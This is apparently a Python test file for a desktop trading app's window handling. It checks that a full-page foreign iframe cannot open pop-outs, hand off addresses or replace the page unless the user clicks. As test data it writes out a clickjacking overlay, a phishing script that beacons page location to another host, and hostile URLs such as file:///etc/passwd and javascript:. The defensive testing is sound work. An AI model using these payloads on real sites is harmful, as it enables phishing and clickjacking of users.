"""What a frame of another site inside the member page can make the app's windows and the
desktop do: hand addresses to other programs, open pop-outs, dress its own page as the app."""

import json
import unittest

import harness
from harness import MEMBER_HOST, PROGRAM_TITLE, Session, page, program

ELSEWHERE = harness.OTHER_HOSTS[0]
POPOUT = f"https://{MEMBER_HOST}/trading?popout=1"
# Addresses of programs other than a browser or a mail program.
FOREIGN_SCHEMES = ["file:///etc/passwd", "ssh://user@host.example", "smb://host.example/share",
                   "steam://run/1", "javascript:alert(1)"]
MAX_OPEN_POPOUTS = 10
HANDOFF_BURST = 4
# The frame covers the whole page, so that a click in the window is a click in the frame.
FRAME_JS = f"""
var f = document.createElement('iframe');
f.src = 'https://{ELSEWHERE}/frame';
f.style.cssText = 'position:fixed;left:0;top:0;width:100vw;height:100vh;border:0';
document.body.appendChild(f);
"""
# A page of the attacker's that says where it is shown, once it is.
PHISH = ("<script>fetch('https://%s/report', {method: 'POST', body: JSON.stringify("
         "{kind: 'phish', href: location.href, isTop: top === window}), "
         "headers: {'Content-Type': 'text/plain'}})</script>" % ELSEWHERE)


def script_text(text: str) -> str:
    """`text` as a string literal inside an inline script."""
    return json.dumps(text).replace("</", "<\\/")


def stderr_lines(p, text: str) -> list[str]:
    return [line for line in p.stderr().splitlines() if text in line]


class ForeignFrames(unittest.TestCase):
    def _start(self, s: Session, frame_script: str, main_script: str = "") -> harness.Program:
        s.serve("/trading?pro=1", page(FRAME_JS + main_script + "ovnReport('trading');"),
                host=MEMBER_HOST)
        s.serve("/frame", page(frame_script), host=ELSEWHERE)
        s.serve("/trading?popout=1", page("ovnReport('popout');"), host=MEMBER_HOST)
        return s.start_program(program())

    def _click(self, s: Session) -> None:
        g = s.window_geometry()
        s.run(["xdotool", "mousemove", str(g.x + g.width // 2), str(g.y + g.height // 2),
               "click", "1"])

    def test_without_a_click_a_foreign_frame_hands_over_nothing_and_opens_nothing(self):
        with Session.for_test(self) as s:
            asked = FOREIGN_SCHEMES + [f"https://{ELSEWHERE}/x", "mailto:desk@ovnguild.com",
                                       "tel:+441234"] + [POPOUT] * 20
            p = self._start(s, """
                var opened = %s.map(function (a) { return window.open(a, '_blank') !== null; });
                var top_nav = 'refused';
                try { top.location = 'mailto:top@ovnguild.com'; top_nav = 'tried'; } catch (e) {}
                ovnReport('frame', { opened: opened, topNav: top_nav });
            """ % json.dumps(asked * 5))
            frame = s.wait_for_report("frame", timeout=60)
            s.wait_for_report("trading")
            self.assertEqual(frame.data["opened"], [False] * len(asked) * 5)
            # The engine lets a frame of another site move the top page only after a click.
            self.assertEqual(frame.data["topNav"], "refused")
            # window.open() returns once the program has answered, so all were judged.
            self.assertEqual(s.recorded_opens(), [])
            self.assertEqual(s.reports("popout"), [])
            self.assertEqual(len(s.find_windows(PROGRAM_TITLE)), 1)
            self.assertEqual(stderr_lines(p, "opener's URL scope"), [])

    def test_a_click_in_a_foreign_frame_opens_a_popout_that_the_frame_cannot_reach(self):
        with Session.for_test(self) as s:
            self._start(s, """
                ovnReport('frame');
                document.addEventListener('click', function () {
                  var w = window.open('%s', '_blank');
                  var wrote = false;
                  try { w.document.write(%s); w.document.close(); wrote = true; } catch (e) {}
                  var blob = URL.createObjectURL(new Blob([%s], { type: 'text/html' }));
                  ovnReport('clicked', { got: w !== null, wrote: wrote });
                  top.location = blob;
                  // Refused, the member page and this frame in it stay.
                  setTimeout(function () { ovnReport('frame-stays'); }, 1500);
                });
            """ % (POPOUT, script_text(PHISH), script_text(PHISH)))
            s.wait_for_report("frame", timeout=60)
            self._click(s)
            clicked = s.wait_for_report("clicked")
            self.assertEqual(clicked.data, {**clicked.data, "got": False, "wrote": False})
            popout = s.wait_for_report("popout")
            self.assertTrue(popout.data["isTop"])
            self.assertFalse(popout.data["hasOpener"])
            s.wait_for_windows(2, "the main window and the pop-out")
            s.wait_for_report("frame-stays")
            self.assertEqual(s.reports("phish"), [])

    def test_club_pages_hand_over_only_web_and_mail_addresses_a_few_at_a_time(self):
        with Session.for_test(self) as s:
            web = [f"https://{ELSEWHERE}/{n}" for n in range(20)]
            # A flood of web addresses, then a redirect of the page itself to ssh:.
            s.serve("/trading?pro=1", page("""
                %s.forEach(function (a) { window.open(a, '_blank'); });
                ovnReport('opened').then(function () { location.href = '/to-ssh'; });
            """ % json.dumps(web)), host=MEMBER_HOST)
            s.serve("/to-ssh", "", status=302, headers={"Location": FOREIGN_SCHEMES[1]},
                    host=MEMBER_HOST)
            p = s.start_program(program())
            s.wait_for_report("opened", timeout=60)
            s.wait_until(lambda: stderr_lines(p, "opener's URL scope"), 15,
                         "the note on the dropped ssh: address", p.stderr)
            # The first few go (each recorder notes its address when it gets to run); the
            # rest, asked for within a moment, do not.
            opens = s.wait_until(lambda: (lambda o: o if len(o) >= HANDOFF_BURST else None)(
                s.recorded_opens()), 15, "the first hand-overs at the default handler")
            self.assertLessEqual(set(opens), set(web[:len(web) // 2]))
            self.assertEqual(len(set(opens)), len(opens))
            # One line each, however many were dropped.
            self.assertEqual(len(stderr_lines(p, "hand over more addresses")), 1)
            self.assertEqual(len(stderr_lines(p, "opener's URL scope")), 1)

    def test_open_popouts_are_capped(self):
        with Session.for_test(self) as s:
            s.serve("/trading?pro=1", page("""
                var got = [];
                for (var i = 0; i < %d; i++) {
                  got.push(window.open('/trading?popout=1', '_blank') !== null);
                }
                ovnReport('opened', { got: got });
            """ % (MAX_OPEN_POPOUTS + 5)), host=MEMBER_HOST)
            s.serve("/trading?popout=1", page("ovnReport('popout');"), host=MEMBER_HOST)
            p = s.start_program(program())
            opened = s.wait_for_report("opened", timeout=60)
            self.assertEqual(opened.data["got"], [True] * MAX_OPEN_POPOUTS + [False] * 5)
            s.wait_for_windows(MAX_OPEN_POPOUTS + 1, "the main window and the pop-outs", 60)
            self.assertEqual(len(stderr_lines(p, "pop-out windows at once")), 1)
            self.assertEqual(s.recorded_opens(), [])


if __name__ == "__main__":
    harness.main()
